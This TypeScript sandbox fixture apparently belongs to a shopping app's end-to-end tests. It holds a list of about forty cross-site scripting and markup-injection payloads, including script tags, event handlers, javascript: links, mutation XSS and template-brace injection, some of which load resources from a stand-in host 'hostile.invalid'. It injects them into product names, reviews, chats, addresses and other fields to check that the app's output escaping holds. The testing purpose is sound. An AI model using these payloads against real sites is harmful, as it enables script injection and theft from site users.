// Markup that tries to run code or reach outside the page, as a careless editor, a hostile seller
// or another buyer might save it. The hook "hostile" writes it into every text the app shows, so
// a browser flow can prove that none of it runs and nothing is fetched from elsewhere.
//
// Every form that would run sets the global trap `window.__pwned` (or opens a dialog), and every
// outside address points at `hostile.invalid`, a name that never resolves.

import type { SandboxData } from './index'
import { worldTable } from './worldTable'
import { addressesOf } from './addresses'
import { chatOf } from './chat'
import { communityOf } from './community'
import { invoicesOf } from './invoices'
import { liveRoomsOf } from './liveRooms'
import { reviewsOf } from './reviews'
import type { SandboxUser } from './users'
import { channelOf } from '../api/seller/channelLive'

export const HOSTILE_HOST = 'hostile.invalid'
const OUT = `https://${HOSTILE_HOST}`
const TRAP = (name: string) => `window.__pwned='${name}'`

/** [name, markup]: the well-known forms, one line each. */
export const HOSTILE_FORMS: readonly (readonly [string, string])[] = [
  ['script', `<script>${TRAP('script')};alert(1)</script>`],
  ['outside script', `<SCRIPT SRC=${OUT}/x.js></SCRIPT>`],
  ['picture error handler', `<img src=x onerror="${TRAP('img')}">`],
  ['svg load handler', `<svg onload="${TRAP('svg')}"></svg>`],
  ['body load handler', `<body onload="${TRAP('body')}">`],
  ['details toggle', `<details open ontoggle="${TRAP('details')}"><summary>详情</summary></details>`],
  ['video source error', `<video><source onerror="${TRAP('source')}"></video>`],
  ['javascript link', `<a href="javascript:${TRAP('link')}">点此查看</a>`],
  ['entity link', `<a href="JaVaScRiPt&#58;${TRAP('entity')}">点此</a>`],
  ['tabbed link', `<a href="jav&#x09;ascript:${TRAP('tab')}">点</a>`],
  ['vbscript link', `<a href="vbscript:msgbox(1)">点</a>`],
  ['data page link', `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">数据</a>`],
  ['frame address', `<iframe src="javascript:parent.${TRAP('iframe')}"></iframe>`],
  ['frame document', `<iframe srcdoc="<script>parent.${TRAP('srcdoc')}</script>"></iframe>`],
  ['object data', `<object data="data:text/html,<script>parent.${TRAP('object')}</script>"></object>`],
  ['embed', `<embed src="${OUT}/x.swf">`],
  ['svg animate handler', `<svg><animate onbegin="${TRAP('animate')}" attributeName="x" dur="1s"/></svg>`],
  [
    'svg animated link',
    `<svg><a><animate attributeName="href" values="javascript:${TRAP('animhref')}"/><text x="20" y="20">点</text></a></svg>`,
  ],
  ['svg outside picture', `<svg><image href="${OUT}/i.png" width="10" height="10"/></svg>`],
  [
    'svg foreign object',
    `<svg><foreignObject><img src=x onerror="${TRAP('foreign')}"></foreignObject></svg>`,
  ],
  ['math link', `<math href="javascript:${TRAP('math')}"><mi>x</mi></math>`],
  [
    'math mutation',
    `<math><mtext><table><mglyph><style><img src=x onerror="${TRAP('mxss')}"></style></mglyph></table></mtext></math>`,
  ],
  ['style outside picture', `<div style="background:url(${OUT}/bg.png)">背景</div>`],
  ['style expression', `<div style="width:expression(${TRAP('expression')})">表达式</div>`],
  ['style image set', `<p style="background-image:image-set('${OUT}/a.png' 1x)">图集</p>`],
  ['style sheet import', `<style>@import '${OUT}/x.css';</style>`],
  ['linked style sheet', `<link rel="stylesheet" href="${OUT}/x.css">`],
  ['picture source set', `<img src="x" srcset="${OUT}/s.png 2x">`],
  [
    'form action',
    `<form action="${OUT}/"><button formaction="javascript:${TRAP('formaction')}">提交</button></form>`,
  ],
  ['image input', `<input type="image" src="${OUT}/i.png" onfocus="${TRAP('focus')}" autofocus>`],
  ['refresh', `<meta http-equiv="refresh" content="0;url=${OUT}/">`],
  ['base address', `<base href="${OUT}/">`],
  ['broken quotes', `<img """><script>${TRAP('quotes')}</script>">`],
  ['nested tags', `<scr<script>ipt>${TRAP('nested')}</scr</script>ipt>`],
  ['attribute break', `"><img src=x onerror="${TRAP('attr')}">`],
  [
    'noscript break',
    `<noscript><p title="</noscript><img src=x onerror=${TRAP('noscript')}>"></p></noscript>`,
  ],
  ['template braces', `{{constructor.constructor('${TRAP('braces')}')()}}`],
]

/** Every form in one body, each after a readable line of its own. */
export const HOSTILE_BODY = HOSTILE_FORMS.map(([, markup], i) => `<p>安全检查第${i + 1}段</p>${markup}`).join(
  '',
)

/** A short text with one form after it: the text stays, the form shows as text or not at all. */
function plain(text: string, i: number): string {
  return `${text}${HOSTILE_FORMS[i % HOSTILE_FORMS.length]![1]}`
}

/** The markup bodies the app shows that are not kept in the world's tables (articles). */
const placed = worldTable<{ on: boolean }>(() => ({ on: false }))

export function hostileArticleBody(data: SandboxData, content: string): string {
  return placed(data).on ? content + HOSTILE_BODY : content
}

/**
 * Writes the forms into the world: goods and lot names and descriptions (the video channel's
 * bound goods too), store names, community posts and
 * comments, chat messages (the service chat and the live rooms'), nicknames, reviews, addresses and invoice titles (the kept text first,
 * so it stays readable). Answers how many records of each kind it changed.
 */
export function placeHostile(data: SandboxData, users: Iterable<SandboxUser>): Record<string, number> {
  placed(data).on = true
  let n = 0
  const next = () => n++
  for (const g of data.goods) {
    g.store_name = plain(g.store_name, next())
    g.content = `${g.content ?? ''}${HOSTILE_BODY}`
    g.store_info = plain(g.store_info ?? '', next())
    if (g.topReply) {
      g.topReply.comment = plain(g.topReply.comment ?? '', next())
      g.topReply.nickname = plain(g.topReply.nickname ?? '', next())
    }
  }
  for (const lot of data.lots) {
    lot.store_name = plain(lot.store_name, next())
    lot.content = `${lot.content ?? ''}${HOSTILE_BODY}`
  }
  const channelGoods = channelOf(data).goods
  for (const g of channelGoods) {
    g.store_name = plain(g.store_name, next())
    g.old_store_name = plain(g.old_store_name, next())
  }
  for (const s of data.stores) s.mer_name = plain(s.mer_name, next())
  const people = [...users]
  for (const u of people) u.nickname = plain(u.nickname, next())
  const reviews = reviewsOf(data).reviews
  for (const r of reviews) {
    r.comment = plain(r.comment, next())
    r.nickname = plain(r.nickname, next())
    r.merchant_reply_content = r.merchant_reply_content ? plain(r.merchant_reply_content, next()) : ''
  }
  const community = communityOf(data)
  for (const p of community.posts) {
    p.content = `${p.content}${HOSTILE_BODY}`
    if (p.title) p.title = plain(p.title, next())
  }
  for (const c of community.comments) c.message = plain(c.message, next())
  let chats = 0
  for (const c of chatOf(data).conversations)
    for (const log of c.logs)
      if (log.msn_type === 1) {
        log.msn = plain(String(log.msn), next())
        chats++
      }
  for (const room of liveRoomsOf(data).rooms)
    for (const line of room.chat)
      if (line.msg_type === 'chat_msg') {
        line.content = plain(line.content, next())
        chats++
      }
  const addresses = addressesOf(data)
  for (const a of addresses) {
    a.real_name = plain(a.real_name, next())
    a.detail = plain(a.detail, next())
  }
  const invoices = invoicesOf(data)
  for (const t of invoices.titles) t.receipt_title = plain(t.receipt_title, next())
  return {
    goods: data.goods.length,
    lots: data.lots.length,
    channelGoods: channelGoods.length,
    stores: data.stores.length,
    users: people.length,
    reviews: reviews.length,
    posts: community.posts.length,
    comments: community.comments.length,
    chats,
    addresses: addresses.length,
    invoiceTitles: invoices.titles.length,
  }
}
